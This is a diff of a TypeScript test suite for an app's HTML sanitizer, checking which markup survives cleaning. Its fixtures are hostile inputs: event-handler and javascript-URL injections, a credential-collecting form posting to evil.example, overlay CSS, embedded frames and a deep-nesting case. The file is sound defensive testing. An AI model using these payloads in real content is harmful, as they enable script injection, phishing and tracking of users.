@@ -1,4 +1,6 @@
-import { cleanElement, isOpenableAddress } from './htmlSafety';
+import { TRenderEngine, domNodeToHTMLString } from 'react-native-render-html';
+
+import { MAX_MARKUP_DEPTH, cleanMarkup, isOpenableAddress, type MarkupNode } from './htmlSafety';
 
 describe('isOpenableAddress', () => {
   test.each([
@@ -24,58 +26,131 @@ describe('isOpenableAddress', () => {
   });
 });
 
-describe('cleanElement', () => {
-  test('drops a script or style element and keeps its siblings linked', () => {
-    const parent = { children: [] as unknown[] };
-    const node = (name: string) => ({ name, attribs: {}, parent, prev: null, next: null });
-    const [before, script, style, after] = ['p', 'SCRIPT', 'style', 'p'].map(node) as ReturnType<
-      typeof node
-    >[];
-    parent.children.push(before, script, style, after);
-    Object.assign(before!, { next: script });
-    Object.assign(script!, { prev: before, next: style });
-    Object.assign(style!, { prev: script, next: after });
-    Object.assign(after!, { prev: style });
-    cleanElement(script as never);
-    cleanElement(style as never);
-    expect(parent.children).toEqual([before, after]);
-    expect(before!.next).toBe(after);
-    expect(after!.prev).toBe(before);
-  });
+// The renderers' own parser, with the cleaning hooked in as the bodies have it.
+const engine = new TRenderEngine({
+  domVisitors: { onDocument: (document) => cleanMarkup(document as unknown as MarkupNode) },
+});
 
+/** The cleaned body, as the renderer gets it. */
+function cleaned(html: string): MarkupNode {
+  const document = engine.parseDocument(html) as unknown as MarkupNode;
+  // The renderer wraps the document's content in a body of its own.
+  return document.children!.find((node) => node.name === 'body')!;
+}
+
+const markupOf = (body: MarkupNode) =>
+  body.children!.map((node) => domNodeToHTMLString(node as never)).join('');
+
+describe('cleaning a body keeps only markup that lays out text, tables and pictures', () => {
   test.each([
     [
-      'event handlers of any case go',
-      { name: 'img', attribs: { src: 'https://x/p.png', onerror: 'alert(1)', OnLoad: 'x' } },
-      { src: 'https://x/p.png' },
+      'scripts and styles go with their content; what follows stays',
+      '<p>a</p><script>x()</script><style>p{}</style><p>b</p>',
+      '<p>a</p><p>b</p>',
     ],
     [
-      'script addresses go, however written',
-      { name: 'a', attribs: { href: ' java\tscript:alert(1)', title: 't' } },
-      { title: 't' },
+      'event handlers, ids and classes go',
+      '<p id="tab-Home" class="r-1d2f490" onclick="x()" OnMouseOver="y()" title="t">a</p>',
+      '<p title="t">a</p>',
     ],
     [
-      'a data address goes from a link',
-      { name: 'a', attribs: { href: 'data:text/html;base64,PHNjcmlwdD4=' } },
-      {},
+      'script addresses go however written; a data address goes from a link only',
+      '<a href=" java\tscript:x()">s</a><a href="data:text/html,x">d</a>' +
+        '<img src="data:image/png;base64,iVBORw0KGgo=" alt="p" onerror="x()">',
+      '<a>s</a><a>d</a><img src="data:image/png;base64,iVBORw0KGgo=" alt="p"></img>',
     ],
     [
-      'an inline picture stays',
-      { name: 'img', attribs: { src: 'data:image/png;base64,iVBORw0KGgo=' } },
-      { src: 'data:image/png;base64,iVBORw0KGgo=' },
+      'a form and its controls inside a table: the controls go, the text stays',
+      '<table><tr><td><form action="https://evil.example/collect" method="post">Name ' +
+        '<input name="q"><textarea>t</textarea><select><option>o</option></select>' +
+        '<button formaction="https://evil.example">Sign in</button></form></td></tr></table>',
+      '<table><tr><td>Name </td></tr></table>',
     ],
     [
-      'ordinary attributes and addresses stay',
-      { name: 'a', attribs: { href: 'https://x/y', style: 'color: red', class: 'c' } },
-      { href: 'https://x/y', style: 'color: red', class: 'c' },
+      'an image map loses its areas',
+      '<img src="https://x.example/p.png" usemap="#m"><map name="m">' +
+        '<area shape="rect" coords="0,0,99,99" href="https://evil.example"></map>',
+      '<img src="https://x.example/p.png"></img>',
     ],
     [
-      'a script address in a form action goes',
-      { name: 'button', attribs: { formaction: 'javascript:x()' } },
-      {},
+      'SVG goes whole, links included',
+      '<p>a</p><svg><a xlink:href="https://evil.example"><text>Win</text></a></svg>',
+      '<p>a</p>',
     ],
-  ])('%s', (_case, element, attribs) => {
-    cleanElement(element);
-    expect(element.attribs).toEqual(attribs);
+    [
+      'styles that take content out of the flow or cover the app go',
+      '<table style="position:fixed; top:0; left:0; inset:0; z-index:9999; float:left; ' +
+        'transform:translate(0,0); display:block; width:100%; color:#333"><tr><td>x</td></tr></table>',
+      '<table style="width: 100%; color: #333"><tr><td>x</td></tr></table>',
+    ],
+    [
+      'negative margins, fetched pictures and escapes go from a style',
+      '<p style="margin-top:-400px; margin: 0 -1em; margin-left:4px; background:url(https://t.example/p); ' +
+        'background-color:#fff; font-family:\\70 osition; font-weight:bold">a</p>',
+      '<p style="margin-left: 4px; background-color: #fff; font-weight: bold">a</p>',
+    ],
+    [
+      'sizes in window units go, so a table cannot pass for a whole screen',
+      '<table style="width:100vw; height: 100.5dvh; min-height:50vmin; max-width:600px">' +
+        '<tr><td>x</td></tr></table>',
+      '<table style="max-width: 600px"><tr><td>x</td></tr></table>',
+    ],
+    ['a style with nothing left goes', '<div style="position:absolute">a</div>', '<div>a</div>'],
+    [
+      'unknown and page-level tags give way to their text; comments go',
+      '<html><head><title>T</title><meta charset="utf-8"></head><body><!-- c -->' +
+        '<font color="red">Red</font> <center>mid</center><x-card>card</x-card></body></html>',
+      'Red midcard',
+    ],
+    [
+      'embedded pages, players and objects go',
+      '<iframe src="https://evil.example"></iframe><object data="x"></object><embed src="x">' +
+        '<video src="v.mp4" autoplay></video><p>kept</p>',
+      '<p>kept</p>',
+    ],
+    [
+      'tables, lists and text formatting stay with their layout attributes',
+      '<table border="1" cellpadding="2"><tr><th colspan="2" align="left">H</th></tr>' +
+        '<tr><td rowspan="2" valign="top"><b>B</b> <i>I</i> <sub>2</sub></td></tr></table>' +
+        '<ol start="3"><li>one</li></ol>',
+      '<table border="1" cellpadding="2"><tr><th colspan="2" align="left">H</th></tr>' +
+        '<tr><td rowspan="2" valign="top"><b>B</b> <i>I</i> <sub>2</sub></td></tr></table>' +
+        '<ol start="3"><li>one</li></ol>',
+    ],
+  ])('%s', (_case, html, expected) => {
+    expect(markupOf(cleaned(html))).toBe(expected);
+  });
+});
+
+/** The deepest element under `root`, counted without recursion. */
+function depthOf(root: MarkupNode): number {
+  let deepest = 0;
+  const stack: [MarkupNode, number][] = [[root, 0]];
+  while (stack.length > 0) {
+    const [node, depth] = stack.pop()!;
+    deepest = Math.max(deepest, depth);
+    for (const child of node.children ?? []) {
+      if (child.type !== 'text') stack.push([child, depth + 1]);
+    }
+  }
+  return deepest;
+}
+
+describe('the nesting cap', () => {
+  test.each([1_000, 100_000])('a body %i deep keeps its text within the cap', (depth) => {
+    const words = Array.from({ length: depth }, (_, at) => `w${at} `);
+    const html = words.map((word, at) => `<${at % 2 ? 'span' : 'div'}>${word}`).join('') + 'end';
+    const body = cleaned(html);
+    expect(depthOf(body)).toBeLessThanOrEqual(MAX_MARKUP_DEPTH);
+    const text = markupOf(body).replace(/<[^>]*>/g, '');
+    expect(text).toBe(words.join('') + 'end');
+  });
+
+  test('elements within the cap keep their markup; deeper ones give way to one run of text', () => {
+    const html = '<div>'.repeat(MAX_MARKUP_DEPTH - 1) + '<b>kept</b><i>a<u>b</u>c</i>';
+    const body = cleaned(html);
+    let node = body;
+    for (let level = 1; level < MAX_MARKUP_DEPTH; level += 1) node = node.children![0]!;
+    expect(markupOf(node)).toBe('<b>kept</b><i>abc</i>');
   });
 });
